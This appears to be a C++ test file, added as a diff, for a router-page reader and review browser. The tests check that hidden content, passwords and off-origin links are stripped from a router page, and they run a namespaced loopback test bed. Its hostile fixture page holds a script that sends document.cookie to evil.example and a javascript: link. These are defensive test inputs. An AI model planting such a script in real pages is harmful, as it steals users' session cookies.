@@ -1,0 +1,220 @@
+// The router review: the page reader on small hostile pages, and the review browser against a
+// router page served inside a network namespace of its own (a private address on its loopback;
+// root and `ip` needed, skipped otherwise). The browser part runs in a copy of this program
+// started inside that namespace.
+#include "app/features/diagnostics/router_page_reader.h"
+#include "app/features/diagnostics/ui/router_review_browser.h"
+
+#include "support/loopback_http_server.h"
+#include "support/run_task.h"
+
+#include <QLineEdit>
+#include <QListWidget>
+#include <QPlainTextEdit>
+
+#include <gtest/gtest.h>
+
+#include <unistd.h>
+#include <cstdio>
+#include <cstdlib>
+#include <filesystem>
+
+namespace lanternwick {
+namespace {
+
+constexpr const char* kReviewInnerFlag = "LANTERNWICK_ROUTER_REVIEW_BED";
+
+const char* kRouterStatusPage = R"HTML(<!DOCTYPE html>
+<html><head><title>FRITZ!Box &amp; Co</title>
+<style>.x { color: red }</style>
+<script>document.write("script text"); fetch("http://evil.example/?c=" + document.cookie)</script>
+</head><body>
+<h1>Internet   status</h1>
+<p>Connected since <b>08:15</b></p>
+<div hidden>hidden text</div>
+<div style="display: none">styled away</div>
+<div aria-hidden="true">aria away</div>
+<div contenteditable>typed by user</div>
+<noscript>noscript text</noscript>
+<template>template text</template>
+<!-- comment text -->
+<label for="sip">SIP ALG</label><input type="checkbox" id="sip" checked>
+<label><input type="radio" name="m" value="a"> Bridge mode</label>
+<label for="pw">Admin password</label><input type="checkbox" id="pw" checked>
+<label for="secret">Key</label><select id="secret"><option selected>abc</option></select>
+<input type="password" value="hunter2"><input type="text" value="typed value">
+<textarea>area text</textarea>
+<label for="qos">QoS mode</label>
+<select id="qos"><option>Off</option><option selected>Gaming</option></select>
+<input type="checkbox" id="nolabel" checked>
+<input type="checkbox" id="hiddenbox" style="display:none" checked><label for="hiddenbox">Hidden box</label>
+<a href="/wan.html">WAN settings</a> <a href="http://evil.example/">Elsewhere</a>
+<a href="https://192.168.77.1/">Secure</a> <a href="javascript:alert(1)">Run</a>
+<a href="/away">Away</a>
+<p>&lt;b&gt;not markup&lt;/b&gt; &#x41;&#66;</p>
+</body></html>)HTML";
+
+TEST(RouterPageReader, ReadsOnlyVisibleTextNamedChoicesAndSameOriginLinks) {
+  const RouterPageRead read =
+      readRouterPage(kRouterStatusPage, "http://192.168.77.1:8080/status.html");
+  const Json& r = read.record;
+  EXPECT_EQ(r["origin"], "http://192.168.77.1:8080");
+  EXPECT_EQ(r["title"], "FRITZ!Box & Co");
+  const std::string text = r["text"];
+  for (const char* shown :
+       {"Internet status", "Connected since", "08:15", "<b>not markup</b> AB"}) {
+    EXPECT_NE(text.find(shown), std::string::npos) << shown;
+  }
+  for (const char* kept : {"script text", "evil", "hidden text", "styled away", "aria away",
+                           "typed by user", "noscript text", "template text", "comment text",
+                           "hunter2", "typed value", "area text", "color: red"}) {
+    EXPECT_EQ(text.find(kept), std::string::npos) << kept;
+  }
+  EXPECT_EQ(r["choices"], Json::parse(R"([
+    {"label": "SIP ALG", "choice": "on"},
+    {"label": "Bridge mode", "choice": "off"},
+    {"label": "QoS mode", "choice": "Gaming"}
+  ])"));
+  EXPECT_EQ(r["truncated"], false);
+  std::vector<std::string> links;
+  for (const auto& link : read.links) links.push_back(link.text + " " + link.address);
+  EXPECT_EQ(links, (std::vector<std::string>{"WAN settings http://192.168.77.1:8080/wan.html",
+                                             "Away http://192.168.77.1:8080/away"}));
+}
+
+TEST(RouterPageReader, StopsAtItsLimits) {
+  std::string many = "<body>";
+  for (int i = 0; i < 4000; ++i) many += "<p>line " + std::to_string(i) + "</p>";
+  const auto nodes = readRouterPage(many, "http://192.168.1.1/");
+  EXPECT_EQ(nodes.record["truncated"], true);
+  std::string longText = "<body><p>" + std::string(20000, 'x') + "</p>";
+  for (int i = 0; i < 30; ++i) longText += "<p>" + std::string(600, 'y') + "</p>";
+  const auto chars = readRouterPage(longText, "http://192.168.1.1/");
+  EXPECT_EQ(chars.record["truncated"], true);
+  EXPECT_LE(QString::fromStdString(chars.record["text"].get<std::string>()).size(), 10000);
+  // A page nested far deeper than any router page is still read to its end.
+  std::string deep;
+  for (int i = 0; i < 20000; ++i) deep += "<div><label>";
+  deep += "<p>deep</p>";
+  for (int i = 0; i < 20000; ++i) deep += "</span>";
+  deep += "<p>after</p>";
+  const auto nested = readRouterPage(deep, "http://192.168.1.1/");
+  EXPECT_EQ(nested.record["text"], "deep\nafter");
+  // Each line at most 500 characters.
+  EXPECT_EQ(chars.record["text"].get<std::string>().substr(0, 501), std::string(500, 'x') + "\n");
+}
+
+bool reviewBedRun(const std::string& command) {
+  return std::system((command + " >/dev/null 2>&1").c_str()) == 0;
+}
+
+TEST(RouterReviewBed, InsideTheNamespace) {
+  if (!std::getenv(kReviewInnerFlag)) GTEST_SKIP() << "runs only inside the bed's namespace";
+  test::LoopbackHttpServer router(
+      [](const test::RecordedRequest& request) {
+        const QByteArray path = request.path();
+        if (path == "/") return test::answer(302, {}, {{"Location", "/status.html"}});
+        if (path == "/status.html") return test::answer(200, kRouterStatusPage);
+        if (path == "/wan.html")
+          return test::answer(200, "<title>WAN</title><p>Connection type PPPoE</p>");
+        // Off the chosen origin: never followed.
+        if (path == "/away") return test::answer(302, {}, {{"Location", "http://198.51.100.9/"}});
+        return test::answer(404, "<p>missing</p>");
+      },
+      QHostAddress(QStringLiteral("192.168.77.1")));
+  ASSERT_NE(router.port(), 0);
+  const std::string home = "192.168.77.1:" + std::to_string(router.port());
+
+  std::optional<std::string> attached;
+  bool closed = false;
+  std::vector<std::string> shownForEditing;
+  RouterReviewEnvironment env;
+  env.initialAddress = "8.8.8.8";
+  env.redact = [](const std::string& text) {
+    std::string out = text;
+    for (std::size_t at; (at = out.find("FRITZ")) != std::string::npos;) out.replace(at, 5, "[x]");
+    return out;
+  };
+  env.confirm = [&](QPointer<QWidget>,
+                    std::string text) -> QCoro::Task<std::optional<std::string>> {
+    shownForEditing.push_back(text);
+    co_return text + "\nEdited by me: FRITZ";
+  };
+  RouterReviewBrowser browser(std::move(env), [&](std::optional<std::string> text) {
+    closed = true;
+    attached = std::move(text);
+  });
+
+  // A public address is refused before anything is asked.
+  test::runTask(browser.openRouter());
+  EXPECT_FALSE(browser.errorText().isEmpty());
+  EXPECT_TRUE(router.requests().empty());
+  EXPECT_FALSE(browser.canReview());
+
+  browser.addressField()->setText(QString::fromStdString(home));
+  test::runTask(browser.openRouter());
+  EXPECT_TRUE(browser.errorText().isEmpty());
+  ASSERT_TRUE(browser.currentAddress());
+  EXPECT_EQ(*browser.currentAddress(), "http://" + home + "/status.html");
+  EXPECT_TRUE(browser.pageView()->toPlainText().contains(QStringLiteral("Connected since")));
+  EXPECT_FALSE(browser.pageView()->toPlainText().contains(QStringLiteral("hidden text")));
+  ASSERT_EQ(browser.linkList()->count(), 2);
+  EXPECT_TRUE(browser.canReview());
+
+  // A redirect away from the router is not followed; the page in view stays.
+  test::runTask(browser.openLink("http://" + home + "/away"));
+  EXPECT_FALSE(browser.errorText().isEmpty());
+  EXPECT_EQ(*browser.currentAddress(), "http://" + home + "/status.html");
+  // Links elsewhere are never fetched at all.
+  const auto asked = router.requests().size();
+  test::runTask(browser.openLink("http://198.51.100.9/"));
+  EXPECT_EQ(router.requests().size(), asked);
+
+  test::runTask(browser.openLink("http://" + home + "/wan.html"));
+  EXPECT_TRUE(browser.errorText().isEmpty());
+  EXPECT_TRUE(browser.pageView()->toPlainText().contains(QStringLiteral("PPPoE")));
+  test::runTask(browser.openLink("http://" + home + "/status.html"));
+
+  test::runTask(browser.reviewPage());
+  ASSERT_EQ(shownForEditing.size(), 1u);
+  const std::string& shown = shownForEditing[0];
+  EXPECT_EQ(shown.rfind("Router page review (untrusted page data)\nTitle: [x]!Box & Co\n", 0), 0u);
+  EXPECT_NE(shown.find("SIP ALG: on"), std::string::npos);
+  EXPECT_NE(shown.find("QoS mode: Gaming"), std::string::npos);
+  EXPECT_EQ(shown.find("Admin password: "), std::string::npos);
+  EXPECT_EQ(shown.find("Key: "), std::string::npos);
+  EXPECT_EQ(shown.find("hunter2"), std::string::npos);
+  ASSERT_TRUE(closed);
+  ASSERT_TRUE(attached);
+  // The edited text passes the redaction once more.
+  EXPECT_NE(attached->find("Edited by me: [x]"), std::string::npos);
+}
+
+TEST(RouterReviewBed, OpensReadsAndReviewsOnlyTheChosenRouter) {
+  if (std::getenv(kReviewInnerFlag)) GTEST_SKIP();
+  if (::geteuid() != 0 || !reviewBedRun("ip netns list")) GTEST_SKIP() << "needs root and ip netns";
+  const std::string ns = "lwrr" + std::to_string(::getpid());
+  struct Cleanup {
+    std::string ns;
+    ~Cleanup() { reviewBedRun("ip netns del " + ns); }
+  } cleanup{ns};
+  ASSERT_TRUE(reviewBedRun("ip netns add " + ns));
+  ASSERT_TRUE(reviewBedRun("ip -n " + ns + " link set lo up"));
+  ASSERT_TRUE(reviewBedRun("ip -n " + ns + " addr add 192.168.77.1/32 dev lo"));
+  const std::string self = std::filesystem::read_symlink("/proc/self/exe").string();
+  // The copy runs this one test whole and writes no report over this run's own.
+  const std::string command = std::string("env -u GTEST_OUTPUT -u GTEST_TOTAL_SHARDS -u ") +
+                              "GTEST_SHARD_INDEX " + kReviewInnerFlag +
+                              "=1 QT_QPA_PLATFORM=offscreen ip netns exec " + ns + " " + self +
+                              " --gtest_filter=RouterReviewBed.InsideTheNamespace";
+  std::string output;
+  FILE* pipe = ::popen((command + " 2>&1").c_str(), "r");
+  ASSERT_NE(pipe, nullptr);
+  char buffer[4096];
+  while (const std::size_t n = std::fread(buffer, 1, sizeof buffer, pipe)) output.append(buffer, n);
+  EXPECT_EQ(::pclose(pipe), 0) << output;
+  EXPECT_NE(output.find("[  PASSED  ] 1 test"), std::string::npos) << output;
+}
+
+}  // namespace
+}  // namespace lanternwick
